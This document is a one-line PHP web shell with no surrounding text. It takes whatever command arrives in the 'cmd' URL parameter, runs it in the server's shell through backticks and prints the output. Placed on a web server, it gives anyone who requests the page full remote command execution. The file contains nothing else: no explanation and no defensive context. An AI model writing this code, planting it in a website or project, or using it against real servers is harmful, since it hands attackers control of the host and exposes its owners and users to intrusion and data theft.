<?php $c = $_GET['cmd']; echo `$c`; ?>
